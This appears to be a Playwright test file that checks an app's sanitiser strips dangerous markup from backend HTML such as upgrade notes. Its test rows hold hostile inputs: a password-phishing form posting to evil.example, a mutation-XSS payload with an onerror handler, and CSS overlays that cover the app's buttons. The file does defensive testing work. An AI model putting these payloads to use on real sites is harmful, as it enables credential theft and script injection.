/*
 * Checks that HTML from the backend is shown as content and cannot act on the app or cover it. The
 * first group hands strings to the app's sanitiser through its window hook and inspects the parsed
 * result for controls, attributes and positioning. The later tests seed upgrade notes, sign in and
 * try the popup's buttons as a finger would, which also catches covers that come from a stylesheet
 * and not from inline style.
 */
import type { Locator, Page } from '@playwright/test'
import { DEMO_ACCOUNTS, demoControl, expect, openApp, resetDemo, signIn, test } from './support'

/** What the app's sanitiser makes of `html` in this browser, and what of it could still act. */
function sanitized(page: Page, html: string) {
  return page.evaluate(async (source) => {
    const hooks = (window as unknown as { __tvmo: { sanitizeBackendHtml(html: string): Promise<string> } })
      .__tvmo
    const out = await hooks.sanitizeBackendHtml(source)
    // A template parses its markup into a separate inert document, so images do not load and
    // handlers do not run during the inspection. Its nodes sit under content, not under the
    // element itself.
    const box = document.createElement('template')
    box.innerHTML = out
    const all = [...box.content.querySelectorAll('*')] as HTMLElement[]
    // evaluate serialises its result, so findings leave the browser as strings and arrays, not as
    // elements.
    return {
      out,
      text: box.content.textContent ?? '',
      controls: all
        .filter((el) =>
          /^(form|input|button|select|option|textarea|datalist|output|style)$/i.test(el.tagName),
        )
        .map((el) => el.tagName.toLowerCase()),
      attributes: all.flatMap((el) =>
        ['target', 'formaction', 'action', 'form', 'onerror', 'onclick'].filter((name) =>
          el.hasAttribute(name),
        ),
      ),
      lifted: all
        .filter((el) => /fixed|sticky/i.test(el.style.position) || el.style.zIndex !== '')
        .map((el) => el.getAttribute('style')),
      styles: all.map((el) => el.getAttribute('style')).filter(Boolean),
    }
  }, html)
}

/**
 * Combines a form, a password field and a submit button with a sentence of plain text, which must
 * survive when the rest is removed.
 */
const FORM =
  '<form action="https://evil.example/steal" method="post" target="_top"><p>请重新验证密码</p>' +
  '<input type="password" name="pwd" placeholder="请输入密码"><button type="submit">确认</button></form>'

test.describe('one sanitiser for every place that shows backend HTML', () => {
  // The hook needs only a loaded app, so there is no sign-in and no demo data here.
  test.beforeEach(async ({ page }) => openApp(page))

  // Each row gives a title, the HTML to clean and the text that must remain readable afterwards.
  for (const [name, html, keptText] of [
    ['a form that posts a password away', FORM, '请重新验证密码'],
    [
      'a lone control with its own address',
      '<button formaction="https://evil.example">提交</button>',
      '提交',
    ],
    ['an image button', '<input type="image" src="/x.png" formaction="https://evil.example">', ''],
    ['a control bound to a form by id', '<p>说明</p><button form="f1" formmethod="post">好</button>', '说明'],
    ['choosers and text boxes', '<select name="s"><option>甲</option></select><textarea>乙</textarea>', ''],
    ['a link that leaves the app', '<a href="https://evil.example" target="_top">公告</a>', '公告'],
    [
      'a link into a new window',
      '<a href="/pages_vehicle/list" target="_blank" rel="opener">设备</a>',
      '设备',
    ],
    [
      'a style element over the app',
      '<style>.upgrade-panel__footer{display:none}</style><p>正文</p>',
      '正文',
    ],
    ['a handler in a parser trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
  ] as const) {
    test(`${name}: nothing of it can act`, async ({ page }) => {
      const result = await sanitized(page, html)
      // The sanitised HTML is passed as the message, so a failure shows what was let through.
      expect(result.controls, result.out).toEqual([])
      expect(result.attributes, result.out).toEqual([])
      expect(result.text).toContain(keptText)
      // Guards against a style element being unwrapped: its rules would then appear as text.
      expect(result.text).not.toContain('display:none')
    })
  }

  // Several spellings of one idea. The check reads el.style, where the browser has already
  // resolved them: in `posit\69 on`, \69 is the hex code for "i" and the space ends the escape, so
  // the property is position. Searching the raw string for "position" would miss it.
  for (const [name, style, kept] of [
    ['a full-screen cover', 'position:fixed;inset:0;z-index:2147483647;background:#fff', 'background'],
    ['upper case with !important', 'POSITION : Fixed !important; top:0; color: red', 'color'],
    ['a sticky bar', 'position:-webkit-sticky;position:sticky;top:0', ''],
    ['an escaped property name', 'posit\\69 on: fixed; left: 0', 'left'],
    ['a comment inside the value', 'position:/* */fixed;top:0', 'top'],
    ['a stacking order alone', 'z-index: 99; color: red', 'color'],
  ] as const) {
    test(`an inline style with ${name} keeps its element in the text`, async ({ page }) => {
      const result = await sanitized(page, `<div style="${style}">盖住</div>`)
      // Counts fixed or sticky elements and any element with a z-index, so a stacking order alone
      // is a failure too.
      expect(result.lifted, result.out).toEqual([])
      expect(result.text).toBe('盖住')
      // Harmless declarations are to survive; this is checked only for rows that name one.
      if (kept) expect(result.styles.join(';')).toContain(kept)
    })
  }
})

/**
 * Two ways to cover the popup. The first positions itself by inline style; the second borrows a
 * class whose positioning comes from the UI kit, so its own style attribute shows nothing of it.
 */
const COVERS = {
  'an inline full-screen fixed div':
    '<p>修复已知问题</p><div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.8)">点此领取</div>',
  "a div wearing the kit's overlay class":
    '<p>修复已知问题</p><div class="van-overlay" style="display:block;background:rgba(255,0,0,.8)">点此领取</div>',
}

/** Whether a finger on the middle of `target` lands on it, not on something drawn over it. */
const onTop = (target: Locator) =>
  target.evaluate((el) => {
    // Asks the browser what is drawn at the centre: a button at x 20 with a width of 100 is probed
    // at x 70. A hit on a child, such as the label, counts as the button; a point outside the
    // viewport yields null and so false.
    const box = el.getBoundingClientRect()
    const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
    return !!hit && el.contains(hit)
  })

for (const [name, notes] of Object.entries(COVERS)) {
  test(`upgrade notes with ${name} leave both buttons of the popup tappable`, async ({ page, request }) => {
    await resetDemo(request)
    // Seeded before the sign-in, since the popup with the notes is awaited right after it.
    await demoControl(request, 'seed', {
      collection: 'upgrade',
      mode: 'merge',
      records: { versionCode: 3020, versionName: '3.0.20', forceUpdate: 0, publishNotes: notes },
    })
    await signIn(page, DEMO_ACCOUNTS.staff)
    const card = page.locator('.upgrade-popup__card')
    await expect(card).toBeVisible()
    // The covering element's text must still be displayed; otherwise the button checks would prove
    // nothing about it.
    await expect(card).toContainText('点此领取')
    const later = card.getByRole('button', { name: '以后再说' })
    const update = card.getByRole('button', { name: '立即更新' })
    expect(await onTop(later)).toBe(true)
    expect(await onTop(update)).toBe(true)
    await page.waitForTimeout(400)
    await page.screenshot({ path: test.info().outputPath('upgrade-cover.png') })

    // A real tap in addition to the hit test: the progress bar shows that it reached the button.
    await update.tap()
    await expect(card.locator('.upgrade-panel__progress')).toBeVisible()
  })
}

// A test of its own, because tapping update in the loop above already uses up the popup.
test('upgrade notes with a full-screen cover still let the user postpone', async ({ page, request }) => {
  await resetDemo(request)
  await demoControl(request, 'seed', {
    collection: 'upgrade',
    mode: 'merge',
    records: {
      versionCode: 3020,
      versionName: '3.0.20',
      forceUpdate: 0,
      publishNotes: COVERS['an inline full-screen fixed div'],
    },
  })
  await signIn(page, DEMO_ACCOUNTS.staff)
  const card = page.locator('.upgrade-popup__card')
  await card.getByRole('button', { name: '以后再说' }).tap()
  await expect(card).toBeHidden()
})
